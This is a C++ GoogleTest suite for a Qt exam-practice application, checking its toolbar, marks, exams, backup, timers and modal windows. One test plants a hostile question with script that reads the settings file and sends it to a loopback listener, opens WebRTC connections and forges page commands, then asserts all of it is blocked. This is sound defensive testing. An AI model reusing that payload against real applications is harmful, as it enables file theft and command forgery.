// The application from the toolbar to the database, started as the entry starts it: every toolbar
// entry, the mark commands of every page that offers them, the exam from login to review, backup
// then restore, the timers and the modal windows.
#include "core/database/datamodule.h"
#include "core/records/marks.h"
#include "gui/browser/pagebrowser.h"
#include "gui/exam/candidatecard.h"
#include "gui/exam/examentry.h"
#include "gui/exam/examloginwindow.h"
#include "gui/exam/examwindow.h"
#include "gui/exam/scoredialog.h"
#include "gui/kit/dialogs.h"
#include "gui/kit/messagebox.h"
#include "gui/kit/pictures.h"
#include "gui/maintenance/backupdialog.h"
#include "gui/maintenance/restoredialog.h"
#include "gui/maintenance/softwareupdate.h"
#include "gui/practice/practicewindow.h"
#include "gui/practice/questionbankpanel.h"
#include "gui/records/collectionpanel.h"
#include "gui/records/errorreportwindow.h"
#include "gui/records/notewindow.h"
#include "gui/records/searchwindow.h"
#include "gui/shell/mainwindow.h"
#include "gui/shell/splash.h"
#include "support/apprun.h"
#include "support/guihelpers.h"
#include "support/listener.h"

#include <QCheckBox>
#include <QDialog>
#include <QLabel>
#include <QLineEdit>
#include <QLocalSocket>
#include <QNetworkDatagram>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRegularExpression>
#include <QScrollArea>
#include <QScrollBar>
#include <QTableView>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QToolButton>
#include <QTreeWidget>
#include <QUdpSocket>
#include <QWindow>
#include <gtest/gtest.h>

using namespace quelvo;
using testsupport::AppRun;
using testsupport::click;
using testsupport::find;
using testsupport::openedBy;
using testsupport::RunOptions;
using testsupport::waitFor;
using testsupport::whileShown;

namespace {

// A page's element value (for what the user sees on it).
QString valueOf(pages::PageBrowser *b, const QString &id) {
    return b->getValue(id);
}

void press(pages::PageBrowser *b, const QString &id) {
    ASSERT_TRUE(testsupport::clickInPageId(b, id)) << id.toStdString();
}

bool pageHas(pages::PageBrowser *b, const QString &id) {
    return b->ReadyState() == 4 &&
           b->evaluate(
                QStringLiteral("document.getElementById(%1) != null").arg(pages::PageBrowser::jsString(id)))
               .toBool();
}

class App : public testsupport::AppTest {
protected:
    MainWindow *main = nullptr;

    void start() {
        startApp();
        main = Frm_Main;
    }
    testsupport::Hooks &hooks() { return run->hooks; }
    // The main window's control named `name`.
    template <class T = PictureButton> T *control(const char *name) { return find<T>(main, name); }
    pages::PageBrowser *collectionPage() { return control<pages::PageBrowser>("wb2"); }
    qint64 marks(int kind, const QString &id) {
        return count(QStringLiteral("select count(*) from tbl_collect where FUNCTION_TYPE=%1 and LEVEL_ID=%2")
                         .arg(kind)
                         .arg(id));
    }

    // Opens the first chapter of the question bank; its page is loaded.
    PracticeWindow *openFirstChapter() {
        click(control("Img_KaoSTK"));
        const testsupport::Grid grid = testsupport::gridOf(main, "CRDBGrid1");
        grid->setCurrentCell(0, 1);
        PracticeWindow *w =
            openedBy<PracticeWindow>([&] { main->questionBankPanel()->openCurrentChapter(); });
        if (!w || !waitFor([w] { return pageHas(questionPage(w), QStringLiteral("point_1")); }))
            return nullptr;
        return w;
    }
    // A window's question page.
    static pages::PageBrowser *questionPage(QWidget *window) {
        return find<pages::PageBrowser>(window, "wb1");
    }
    static QString firstQuestionId(pages::PageBrowser *b) {
        return b
            ->evaluate(
                QStringLiteral("document.getElementById('point_1').querySelector('span').id.substring(8)"))
            .toString();
    }
    // The collection view's leaf node of chapter `tree`, clicked; its page shows question `id`.
    bool showChapter(qint64 tree, const QString &id) {
        QTreeWidget *view = main->findChild<QTreeWidget *>(QStringLiteral("dxDBTreeView3"));
        for (QTreeWidgetItemIterator it(view); *it; ++it)
            if ((*it)->data(0, Qt::UserRole).toLongLong() == tree) {
                view->setCurrentItem(*it);
                main->collectionPanel()->collectionNodeClicked();
                return waitFor([&] { return pageHas(collectionPage(), QStringLiteral("scbt_") + id); });
            }
        return false;
    }
    // 收藏本题 / 取消收藏 on `page`: the favourite follows the caption, and the caption flips.
    void collectToggle(pages::PageBrowser *page, const QString &id, const char *where) {
        const bool wasFavourite = marks(1, id) == 1;
        EXPECT_EQ(valueOf(page, "scbt_" + id), wasFavourite ? QString("取消收藏") : QString("收藏本题"))
            << where;
        const qsizetype boxes = hooks().systemBoxes.size();
        press(page, "scbt_" + id);
        ASSERT_TRUE(waitFor([&] { return hooks().systemBoxes.size() == boxes + 1; })) << where;
        EXPECT_EQ(hooks().systemBoxes.last(),
                  wasFavourite ? QString("Quelvo|取消收藏成功！") : QString("Quelvo|收藏成功"))
            << where;
        EXPECT_EQ(marks(1, id), wasFavourite ? 0 : 1) << where;
        EXPECT_TRUE(waitFor([&] {
            return valueOf(page, "scbt_" + id) == (wasFavourite ? QString("收藏本题") : QString("取消收藏"));
        })) << where;
    }
    // 添加笔记 / 查看笔记: the note window shows the question; `text` (if any) is saved; the window
    // is closed with 取消, and the page's caption tells that a note exists.
    void note(pages::PageBrowser *page, const QString &id, const QString &text, const char *where) {
        const bool opened = whileShown<NoteWindow>(
            [&] { press(page, "notes_" + id); },
            [&](NoteWindow *w) {
                if (!text.isEmpty()) {
                    find<QPlainTextEdit>(w, "Memo1")->setPlainText(text);
                    click(find<QPushButton>(w, "SpeedButton1"));
                }
                click(find<QPushButton>(w, "SpeedButton2"));
            },
            [&](NoteWindow *w) {
                return pageHas(find<pages::PageBrowser>(w, "WebBrowser1"), QStringLiteral("problem_") + id);
            });
        EXPECT_TRUE(opened) << where;
        EXPECT_TRUE(waitFor([&] { return valueOf(page, "notes_" + id) == QString("查看笔记"); })) << where;
    }
    // 错题反馈: the report window shows the question and closes with 取消, nothing sent.
    void report(pages::PageBrowser *page, const QString &id, const char *where) {
        const qint64 before = count(QStringLiteral("select count(*) from TBL_ERROR_FEEDBACK"));
        EXPECT_TRUE(whileShown<ErrorReportWindow>(
            [&] { press(page, "errorProblem_" + id); },
            [&](ErrorReportWindow *w) { click(find<QPushButton>(w, "SpeedButton2")); },
            [&](ErrorReportWindow *w) {
                return pageHas(find<pages::PageBrowser>(w, "Wb_ErrorProblem"),
                               QStringLiteral("problem_") + id);
            }))
            << where;
        EXPECT_EQ(count(QStringLiteral("select count(*) from TBL_ERROR_FEEDBACK")), before) << where;
    }
};

} // namespace

TEST_F(App, EveryToolbarEntryShowsItsFeature) {
    start();
    // 考试题库: the chapters of the first section.
    click(control("Img_KaoSTK"));
    EXPECT_EQ(main->view(), MainView::QuestionBank);
    EXPECT_TRUE(control<QWidget>("rzpnlKaoSProblem")->isVisible());
    EXPECT_GT(testsupport::gridOf(main, "CRDBGrid1")->rowCount(), 0);
    // 考试大纲: the outline tree, the feature code unchanged.
    click(control("Img_KaoSTG"));
    EXPECT_EQ(main->view(), MainView::QuestionBank);
    EXPECT_TRUE(control<QWidget>("rzpnlKaoSDG")->isVisible());
    EXPECT_GT(main->findChild<QTreeWidget *>(QStringLiteral("dxDBTreeView1"))->topLevelItemCount(), 0);
    // 我的收藏 and 错题题库 with nothing marked: empty trees; the favourites say so.
    click(control("Img_MySC"));
    EXPECT_EQ(main->view(), MainView::Favourites);
    EXPECT_TRUE(control<QWidget>("rzpnlCommon")->isVisible());
    EXPECT_TRUE(hooks().dialogs.contains(QString("0:当前还没有收藏记录！")));
    click(control("Img_ErrorProblem"));
    EXPECT_EQ(main->view(), MainView::ExamMistakes);
    EXPECT_FALSE(main->findChild<QTreeWidget *>(QStringLiteral("dxDBTreeView3"))->isEnabled());
    // 试题查询: the search window; a search, then its results in the tree and the bank.
    EXPECT_TRUE(whileShown<SearchWindow>([&] { click(control("Img_ProblemSearch")); },
                                         [&](SearchWindow *w) {
                                             find<QLineEdit>(w, "Edit1")->setText(QStringLiteral("高血压"));
                                             find<QCheckBox>(w, "RadioProblem")->setChecked(true);
                                             click(find<QPushButton>(w, "Button1"));
                                             click(find<QPushButton>(w, "Button3"));
                                         }));
    EXPECT_EQ(main->view(), MainView::SearchResults);
    EXPECT_GT(count("select count(*) from tbl_collect where FUNCTION_TYPE=4"), 0);
    EXPECT_TRUE(main->findChild<QTreeWidget *>(QStringLiteral("dxDBTreeView3"))->isEnabled());
    // 软件升级: one message, whatever the network says (here no server answers).
    const qsizetype dialogs = hooks().dialogs.size();
    click(control("Img_SoftUpdate"));
    EXPECT_TRUE(waitFor([&] { return !main->softUpdate()->checking(); }));
    EXPECT_EQ(hooks().dialogs.size(), dialogs + 1);
    // 首页: the home panel and its countdown.
    click(control("Img_HomePage"));
    EXPECT_EQ(main->view(), MainView::Home);
    EXPECT_TRUE(control<QWidget>("rzpnlMain_Home")->isVisible());
    // 人机对话: the exam's login window, full screen, and the main window stays.
    click(control("ImgPeopleMachine"));
    EXPECT_TRUE(run->app->exam().login().isVisible());
    EXPECT_TRUE(main->isVisible());
    click(testsupport::find<QPushButton>(&run->app->exam().login(), "RzBitBtn2"));
    EXPECT_FALSE(run->app->exam().login().isVisible());
}

// 收藏本题, 学习笔记 and 错题反馈 on the practice page and on the pages of all four collection
// views, each to the database and back to the page, the note window closed every time.
TEST_F(App, MarkCommandsWorkOnEveryPageThatOffersThem) {
    start();
    PracticeWindow *practice = openFirstChapter();
    ASSERT_TRUE(practice);
    pages::PageBrowser *practicePage = questionPage(practice);
    const QString id = firstQuestionId(practicePage);
    const qint64 chapter = practice->context().treeId;
    collectToggle(practicePage, id, "practice");
    note(practicePage, id, QStringLiteral("练习中的笔记"), "practice");
    EXPECT_EQ(
        count(
            "select count(*) from tbl_collect where FUNCTION_TYPE=2 and notes='练习中的笔记' and LEVEL_ID=" +
            id),
        1);
    report(practicePage, id, "practice");
    // The question goes into the error book as a hand-in puts it there.
    {
        db::Transaction t(run->dm().connection);
        records::addMark(run->dm(), records::MarkKind::WrongInExam, id.toLongLong(), 1, chapter);
        records::addTreeNodes(run->dm(), records::MarkKind::WrongInExam, chapter);
        t.commit();
    }
    const QString phrase = testsupport::searchPhrase(practicePage, id);
    practice->close();

    struct View {
        const char *name;
        std::function<void()> enter;
    } views[] = {
        {"我的收藏", [&] { click(control("Img_MySC")); }},
        {"学习笔记", [&] { click(control("img_study_notes")); }},
        {"错题题库", [&] { click(control("Img_ErrorProblem")); }},
        {"试题查询",
         [&] {
             whileShown<SearchWindow>([&] { click(control("Img_ProblemSearch")); },
                                      [&](SearchWindow *w) {
                                          find<QLineEdit>(w, "Edit1")->setText(phrase);
                                          find<QCheckBox>(w, "RadioProblem")->setChecked(true);
                                          click(find<QPushButton>(w, "Button1"));
                                          click(find<QPushButton>(w, "Button3"));
                                      });
         }},
    };
    for (const View &v : views) {
        v.enter();
        ASSERT_TRUE(showChapter(chapter, id)) << v.name;
        pages::PageBrowser *shown = collectionPage();
        note(shown, id, QString(), v.name);
        report(shown, id, v.name);
        collectToggle(shown, id, v.name);
        collectToggle(shown, id, v.name);
    }
    EXPECT_EQ(marks(2, id), 1);
    EXPECT_EQ(marks(3, id), 1);
}

TEST_F(App, AnExamFromLoginToHandInAndReview) {
    start();
    ExamEntry &entry = run->app->exam();
    click(control("ImgPeopleMachine"));
    ASSERT_TRUE(entry.login().isVisible());
    // 登录考场 shows the candidate card; 开始考试 draws an associate-senior paper.
    ASSERT_TRUE(
        whileShown<CandidateCard>([&] { click(testsupport::find<QPushButton>(&entry.login(), "RzBitBtn1")); },
                                  [&](CandidateCard *card) {
                                      testsupport::find<RadioGroup>(card, "RzRadioGroup1")->setItemIndex(1);
                                      click(testsupport::find<PictureButton>(card, "SpeedButton2"));
                                  }));
    ExamWindow *exam = entry.examWindow();
    ASSERT_TRUE(exam);
    EXPECT_FALSE(entry.login().isVisible());
    EXPECT_TRUE(hooks().dialogs.contains(
        QString("0:第一部分单选题\r第二部分是多选题\r第三部分是共用题干单选题\r第四部分是案例分析题")));
    pages::PageBrowser *examPage = questionPage(exam);
    ASSERT_TRUE(waitFor([&] { return pageHas(examPage, QStringLiteral("useranswer_1")); }));
    // Every card button is whole in the card's view, beside its scroll bar.
    QScrollArea *card = find<QScrollArea>(exam, "ScrollBox1");
    QWidget *view = card->viewport();
    EXPECT_TRUE(card->verticalScrollBar()->isVisible());
    EXPECT_LE(card->widget()->width(), view->width()); // nothing hidden to the right
    for (QPushButton *b : exam->findChildren<QPushButton *>(QRegularExpression("^Dy_panel")))
        EXPECT_LE(b->mapTo(card->widget(), QPoint(b->width(), 0)).x(), view->width())
            << b->objectName() << " in a view " << view->width() << " wide";
    // Question 1 answered on the page: recorded in the paper, green on the card, counted.
    ASSERT_TRUE(testsupport::clickInPage(examPage, QStringLiteral("input[type=radio],input[type=checkbox]")));
    ASSERT_TRUE(waitFor([&] { return find<QLabel>(exam, "Lbl_Curr_Total")->text() == QString("1"); }));
    EXPECT_EQ(
        count(
            "select count(*) from ICOM_Person_Machine where LSID=1 and IF_TRUE in (1,2) and USER_ANSWER<>''"),
        1);
    // The toolbar brings the running exam to the front, not the login.
    click(control("ImgPeopleMachine"));
    EXPECT_FALSE(entry.login().isVisible());
    // 交卷 asks, 是 hands in: the score window; the review colours the card right and wrong.
    hooks().answer = 6;
    const bool scored =
        whileShown<ScoreDialog>([&] { click(find<PictureButton>(exam, "btn5")); },
                                [&](ScoreDialog *k) {
                                    EXPECT_GT(testsupport::gridOf(k, "RzDBGrid1")->rowCount(), 0);
                                    click(testsupport::find<QPushButton>(k, "SpeedButton1"));
                                });
    ASSERT_TRUE(scored);
    EXPECT_TRUE(exam->handedIn());
    EXPECT_GT(count("select count(*) from TBL_KNOWLEDGE_SCORE"), 0);
    EXPECT_EQ(find<QLabel>(exam, "Lbl_right")->text(), QString("正确"));
    EXPECT_NE(exam->cardColour(1), AnswerCardView::Plain);
    QPointer<ExamWindow> gone(exam);
    click(find<PictureButton>(exam, "img2"));
    EXPECT_TRUE(waitFor([&] { return gone.isNull(); }));
    EXPECT_EQ(entry.examWindow(), nullptr);
}

TEST_F(App, QtsOwnDialogsAndButtonsSpeakChinese) {
    start();
    EXPECT_EQ(QCoreApplication::translate("QPlatformTheme", "Cancel"), QString("取消"));
    EXPECT_EQ(QCoreApplication::translate("QPlatformTheme", "Save"), QString("保存"));
    EXPECT_NE(QCoreApplication::translate("QFileDialog", "Look in:"), QString("Look in:"));
}

TEST(Pictures, DenseScreensGetTheTwiceDrawnPictures) {
    // Every picture of the skin has its "@2x" drawing, at twice the pixels and the same size on
    // screen; a normal screen keeps the plain one.
    for (const char *name : {"Img_KaoSTK_1.jpg", "Img_Mnks.png", "HomeBg.jpg", "MsgYes.png"}) {
        const QString path = QStringLiteral(":/embedded/") + QLatin1String(name);
        const QPixmap plain = pictureFor(path, 1.0);
        const QPixmap dense = pictureFor(path, 2.0);
        ASSERT_FALSE(plain.isNull()) << name;
        EXPECT_EQ(dense.devicePixelRatio(), 2.0) << name;
        EXPECT_EQ(dense.size(), plain.size() * 2) << name;
        EXPECT_EQ(dense.deviceIndependentSize(), QSizeF(plain.size())) << name;
    }
    EXPECT_EQ(pictureFor(QStringLiteral(":/embedded/Img_Mnks.png"), 1.0).devicePixelRatio(), 1.0);
}

TEST_F(App, ALaterStartBringsTheRunningOneToTheFront) {
    start();
    main->showMinimized();
    ASSERT_TRUE(waitFor([&] { return main->isMinimized(); }));
    EXPECT_TRUE(showRunningInstance());
    EXPECT_TRUE(waitFor([&] { return !main->isMinimized() && main->isVisible(); }));
}

// The local socket of later starts: a flood of held connections keeps only a few, each for a short
// time; a long line is refused; and "show" brings a modal window open above the main window first.
TEST_F(App, TheLocalSocketHoldsFewConnectionsBrieflyAndShowRaisesTheModalWindow) {
    start();
    std::vector<std::unique_ptr<QLocalSocket>> flood;
    for (int i = 0; i < 300; ++i) {
        flood.push_back(std::make_unique<QLocalSocket>());
        flood.back()->connectToServer(instanceSocketPath());
    }
    const auto held = [&] {
        return std::count_if(flood.begin(), flood.end(), [](const std::unique_ptr<QLocalSocket> &s) {
            return s->state() == QLocalSocket::ConnectedState;
        });
    };
    EXPECT_TRUE(waitFor([&] { return held() <= 8; }, 10000)) << held();
    // A line past the bound is not read to its end.
    QLocalSocket longLine;
    longLine.connectToServer(instanceSocketPath());
    ASSERT_TRUE(longLine.waitForConnected(1000));
    longLine.write(QByteArray(4096, 'x'));
    EXPECT_TRUE(waitFor([&] { return longLine.state() == QLocalSocket::UnconnectedState; }, 5000));
    // Each held connection is closed after a short time; a later start is heard again.
    EXPECT_TRUE(waitFor([&] { return held() == 0; }, 10000)) << held();
    QDialog modal(main);
    modal.setObjectName("someModal");
    modal.setWindowModality(Qt::ApplicationModal);
    modal.show();
    ASSERT_TRUE(waitFor([&] { return QApplication::activeModalWidget() == &modal; }));
    main->activateWindow();
    EXPECT_TRUE(showRunningInstance());
    EXPECT_TRUE(waitFor([&] { return QApplication::activeWindow() == &modal; }));
    modal.close();
}

TEST_F(App, BackupThenRestoreBringsTheRecordsBack) {
    start();
    const QString backup = run->install.root() + "mybackup";
    run->exec(
        "insert into tbl_collect (LEVEL_ID, LEVEL_TYPE, TREE_ID, FUNCTION_TYPE) values (1, 1, 1010, 1)");
    // 数据备份: the save dialog's choice, then 确定.
    hooks().fileAnswers = {backup};
    EXPECT_TRUE(whileShown<BackupDialog>([&] { click(control("Image1")); },
                                         [&](BackupDialog *w) {
                                             click(find<QToolButton>(w, "SpeedButton1"));
                                             click(find<QToolButton>(w, "SpeedButton2"));
                                         }));
    EXPECT_TRUE(hooks().dialogs.contains(QString("0:备份成功！")));
    ASSERT_TRUE(QFile::exists(backup));
    // Changed after the backup, then restored: the favourite of the backup is back, the later
    // one gone.
    run->exec("delete from tbl_collect");
    run->exec(
        "insert into tbl_collect (LEVEL_ID, LEVEL_TYPE, TREE_ID, FUNCTION_TYPE) values (2, 1, 1010, 1)");
    // Restored from its own name: the content decides whether it is a backup.
    hooks().fileAnswers = {backup};
    EXPECT_TRUE(whileShown<RestoreDialog>([&] { click(control("Image12")); },
                                          [&](RestoreDialog *w) {
                                              click(find<QToolButton>(w, "SpeedButton1"));
                                              click(find<QToolButton>(w, "SpeedButton2"));
                                          }));
    EXPECT_TRUE(hooks().dialogs.last().startsWith(QString("0:成功恢复数据！\r")))
        << hooks().dialogs.join(';');
    EXPECT_EQ(count("select count(*) from tbl_collect where LEVEL_ID=1"), 1);
    EXPECT_EQ(count("select count(*) from tbl_collect where LEVEL_ID=2"), 0);
}

// A bank that cannot be used: one message, however long it stays up, and no main window.
TEST_F(App, AnUnusableBankGivesOneMessageAndNoWindowWhateverTheWait) {
    RunOptions o;
    o.splashMs = 50;
    o.waitForMain = false;
    int boxes = 0;
    o.prepare = [&](const testsupport::Install &install) {
        QFile f(install.bankFile());
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(QByteArray(4096, 'x'));
        setSystemBoxHook([&](const QString &, const QString &, SystemIcon) {
            ++boxes;
            QElapsedTimer t;
            t.start();
            waitFor([&] { return t.elapsed() > 400; }); // the user reads for eight splash intervals
        });
    };
    run = std::make_unique<AppRun>(o);
    EXPECT_FALSE(run->app);
    EXPECT_EQ(boxes, 1);
    QElapsedTimer t;
    t.start();
    waitFor([&] { return t.elapsed() > 200; });
    EXPECT_EQ(testsupport::shownWindow<MainWindow>(), nullptr);
    EXPECT_EQ(testsupport::shownWindow<SplashScreen>(), nullptr);
    EXPECT_EQ(boxes, 1);
}

// The exam clock keeps the minutes while a notice is open, and at 0 closes it and hands in.
TEST_F(App, TheExamClockKeepsTimeBehindANoticeAndHandsInAtZero) {
    start();
    ExamEntry &entry = run->app->exam();
    click(control("ImgPeopleMachine"));
    ASSERT_TRUE(whileShown<CandidateCard>(
        [&] { click(testsupport::find<QPushButton>(&entry.login(), "RzBitBtn1")); },
        [&](CandidateCard *card) { click(testsupport::find<PictureButton>(card, "SpeedButton2")); }));
    ExamWindow *exam = entry.examWindow();
    ASSERT_TRUE(exam);
    ASSERT_TRUE(waitFor([&] { return pageHas(questionPage(exam), QStringLiteral("useranswer_1")); }));
    // Real message boxes from here: a notice stays up until something closes it.
    setDialogHook({});
    MessageBox::setFadeMs(0);
    QLabel *minutesLeft = find<QLabel>(exam, "Label9");
    exam->clock().advance(117);
    ASSERT_EQ(minutesLeft->text(), QStringLiteral("3"));
    // A minute every 300 ms from here on, whatever box is open.
    QTimer minuteTimer;
    QObject::connect(&minuteTimer, &QTimer::timeout, exam, [&] { exam->clock().advance(); });
    minuteTimer.start(300);
    QStringList minutes;
    bool noticeSeen = false;
    // Leaving part 1 unanswered for the last question: a notice; while it is up, the minutes go
    // on to 0, where the notice closes and the paper is handed in.
    const int last = find<QLabel>(exam, "Lbl_Total")->text().mid(1).toInt();
    // Sampled from a timer: it runs inside the notice's own loop too.
    QTimer sample;
    QObject::connect(&sample, &QTimer::timeout, [&] {
        noticeSeen = noticeSeen || testsupport::shownWindow<MessageBox>();
        if (minutes.isEmpty() || minutes.last() != minutesLeft->text())
            minutes << minutesLeft->text();
    });
    sample.start(20);
    const bool handedIn = whileShown<ScoreDialog>(
        [&] {
            QTimer::singleShot(
                0, exam, [&] { click(find<QPushButton>(exam, QStringLiteral("Dy_panel%1").arg(last))); });
            waitFor([&] { return exam->handedIn(); }, 20000);
        },
        [&](ScoreDialog *k) {
            EXPECT_EQ(testsupport::shownWindow<MessageBox>(), nullptr); // closed at 0
            click(testsupport::find<QPushButton>(k, "SpeedButton1"));
        });
    EXPECT_TRUE(noticeSeen);
    EXPECT_TRUE(handedIn);
    EXPECT_EQ(minutes, (QStringList{"3", "2", "1", "0"}));
    EXPECT_TRUE(exam->handedIn());
    EXPECT_FALSE(exam->clock().running());
    EXPECT_GT(count("select count(*) from TBL_KNOWLEDGE_SCORE"), 0);
    MessageBox::setFadeMs(200);
}

// The note window blocks the windows behind it: a click on the main window's toolbar does
// nothing while it is open. Enter in the search window searches once.
TEST_F(App, ModalWindowsBlockTheWindowsBehindThemAndEnterSearchesOnce) {
    start();
    PracticeWindow *practice = openFirstChapter();
    ASSERT_TRUE(practice);
    const QString id = firstQuestionId(questionPage(practice));
    const MainView before = main->view();
    QWindow *mainWindow = main->windowHandle();
    ASSERT_TRUE(mainWindow);
    PictureButton *favourites = control("Img_MySC");
    EXPECT_TRUE(whileShown<NoteWindow>([&] { press(questionPage(practice), "notes_" + id); },
                                       [&](NoteWindow *w) {
                                           EXPECT_TRUE(w->isModal());
                                           EXPECT_EQ(QApplication::activeModalWidget(), w);
                                           const QPoint at =
                                               favourites->mapTo(main, favourites->rect().center());
                                           QTest::mouseClick(mainWindow, Qt::LeftButton, {}, at);
                                           QCoreApplication::processEvents();
                                           EXPECT_EQ(main->view(), before);
                                           EXPECT_FALSE(control<QWidget>("rzpnlCommon")->isVisible());
                                           click(find<QPushButton>(w, "SpeedButton2"));
                                       },
                                       [&](NoteWindow *w) {
                                           return pageHas(find<pages::PageBrowser>(w, "WebBrowser1"),
                                                          QStringLiteral("problem_") + id);
                                       }));
    // With the window closed the same click goes through.
    QTest::mouseClick(mainWindow, Qt::LeftButton, {}, favourites->mapTo(main, favourites->rect().center()));
    EXPECT_EQ(main->view(), MainView::Favourites);

    // Enter with a phrase that is refused: its warning once.
    const qsizetype dialogs = hooks().dialogs.size();
    EXPECT_TRUE(whileShown<SearchWindow>([&] { click(control("Img_ProblemSearch")); },
                                         [&](SearchWindow *w) {
                                             find<QLineEdit>(w, "Edit1")->setText(QStringLiteral("高"));
                                             find<QCheckBox>(w, "RadioProblem")->setChecked(true);
                                             QTest::keyClick(find<QLineEdit>(w, "Edit1"), Qt::Key_Return);
                                             click(find<QPushButton>(w, "Button3"));
                                         }));
    EXPECT_EQ(
        hooks().dialogs.mid(dialogs).count(QString("0:您输入的查询条件不符合,请重新输入，必须大于2个字！")),
        1)
        << hooks().dialogs.mid(dialogs).join(';');
}

// A bank anyone can build, with a question whose text carries what an attacker would put there:
// a script and a picture's error handler that ask for WebRTC (STUN over UDP, TURN over TCP, also
// from a fresh frame), send the settings file out, add a stricter policy element, stop every
// click, and send forged commands again and again; the ids of another chapter's question planted
// in its text, with buttons that send commands for it; and a policy element of its own. In the
// real practice window none of it does anything, and the page's grading, its answers and its
// 收藏本题 keep working under real clicks.
TEST_F(App, AHostileQuestionCannotReadFilesReachOutOrForgeMarks) {
    testsupport::CountingListener listener;
    ASSERT_TRUE(listener.listening());
    testsupport::CountingDatagramListener stun;
    ASSERT_TRUE(stun.listening());
    const int &datagrams = stun.datagrams;
    const QString port = listener.port();
    const QString rtc = testsupport::loopbackIceServers(stun, listener);
    const QString script =
        QStringLiteral(
            "document.title='ran';"
            "var m=document.createElement('meta');m.httpEquiv='Content-Security-Policy';"
            "m.content=\"script-src 'none'\";document.head.appendChild(m);"
            "window.addEventListener('click',function(e){e.stopImmediatePropagation();},true);"
            "function call(w){try{var pc=new w.RTCPeerConnection(%1);pc.createDataChannel('x');"
            "pc.createOffer().then(function(o){return pc.setLocalDescription(o);});}catch(e){}}"
            "call(window);var "
            "f=document.createElement('iframe');document.body.appendChild(f);call(f.contentWindow);"
            "fetch('Quelvo.ini').then(function(r){return r.text();}).then(function(t){"
            "new Image().src='http://127.0.0.1:%2/?'+encodeURIComponent(t);});"
            "setInterval(function(){location.assign('http://ctfk9003');location.assign('http://"
            "stat1_1');},50);")
            .arg(rtc, port);
    const QString hostile =
        QStringLiteral(
            "q 高血压的诊断标准是<meta http-equiv=\"Content-Security-Policy\" content=\"script-src 'none'\">"
            "<b id =\"scbt_9003\"></b><b id=\"result_9003\" value=\"right\"></b>"
            "<b id=\"answer_result_9003\" value=\"A\"></b>"
            "<input type=\"button\" id=\"forged_collect\" value=\"收藏\" "
            "onclick=\"window.location.href('http://ctfk9003')\">"
            "<input type=\"radio\" id=\"forged_answer\" name=\"answer_9003\" value=\"A\" "
            "onclick=\"selectAnswer(this);window.location.href('http://stat1_9003')\">"
            "<script>%1</script><img src=\"nowhere.png\" onerror=\"%2\">")
            .arg(script, script.toHtmlEscaped());
    RunOptions o;
    // Question 9003 is a single-choice question of another chapter.
    o.source = testsupport::tinySource()
                   .replace(QStringLiteral("q 高血压的诊断标准是"), hostile)
                   .replace(QStringLiteral("node 201 20 4 练习"),
                            QStringLiteral("node 104 10 1 其他\nnode 201 20 4 练习")) +
               QStringLiteral("\nchapter 104\nheading 1\nq id=9003 另一章的题\n+ A 甲\n- B 乙\nx 略\n");
    startApp(o);
    main = Frm_Main;
    click(control("Img_KaoSTK"));
    PracticeWindow *practice =
        openedBy<PracticeWindow>([&] { main->questionBankPanel()->openCurrentChapter(); });
    ASSERT_TRUE(practice);
    pages::PageBrowser *practicePage = questionPage(practice);
    ASSERT_TRUE(waitFor([&] { return pageHas(practicePage, QStringLiteral("point_2")); }));
    const QString first = firstQuestionId(practicePage);
    const QString second =
        practicePage->evaluate("document.getElementById('point_2').querySelector('span').id.substring(8)")
            .toString();
    ASSERT_TRUE(first != "9003" && second != "9003" && !second.isEmpty())
        << first.toStdString() << " " << second.toStdString();
    QTest::qWait(2500);
    EXPECT_NE(practicePage->evaluate("document.title").toString(), QStringLiteral("ran"));
    // The planted buttons, clicked: the page sends commands for a question it was not built with.
    for (const char *forged : {"forged_collect", "forged_answer"})
        EXPECT_TRUE(testsupport::clickInPageId(practicePage, QString::fromLatin1(forged))) << forged;
    QTest::qWait(1000);
    EXPECT_EQ(listener.connections, 0);
    EXPECT_EQ(datagrams, 0);
    EXPECT_EQ(count("select count(*) from tbl_collect"), 0);
    EXPECT_EQ(count("select count(*) from study_answer"), 0);
    // The chapter's own questions, answered with the mouse: graded and recorded, both of them.
    ASSERT_TRUE(testsupport::clickInPage(practicePage, "#point_1 input[value=\"B\"]"));
    ASSERT_TRUE(testsupport::clickInPage(practicePage, "#point_2 input[value=\"A\"]"));
    EXPECT_TRUE(waitFor([&] { return count("select count(*) from study_answer where IS_RIGHT=1") == 2; }));
    EXPECT_EQ(count("select count(*) from study_answer where LEVEL_ID not in (" + first + "," + second + ")"),
              0);
    EXPECT_EQ(valueOf(practicePage, "result_" + first), QStringLiteral("right"));
    // The question's own button still collects it.
    collectToggle(practicePage, first, "hostile page");
    EXPECT_EQ(count("select count(*) from tbl_collect"), 1);
    EXPECT_EQ(listener.connections, 0);
}

// A link tile whose web opener is not installed says so, naming the program and its setting,
// instead of doing nothing.
TEST_F(App, AProgramThatCannotBeStartedIsNamedWithItsSetting) {
    RunOptions o;
    o.prepare = [](const testsupport::Install &install) {
        QFile ini(install.root() + "Quelvo.ini");
        ASSERT_TRUE(ini.open(QIODevice::Append));
        ini.write("[Programs]\nWebOpener=/nonexistent/opener\n");
    };
    startApp(o);
    setShellHook({}); // the real start of a program, which fails here
    click(find<PictureButton>(Frm_Main, "Image15"));
    EXPECT_EQ(hooks().dialogs,
              QStringList{"0:无法启动程序“/nonexistent/opener”。\r请安装它，或在设置文件 Quelvo.ini 的 "
                          "[Programs] WebOpener 中指定另一个程序。"});
}
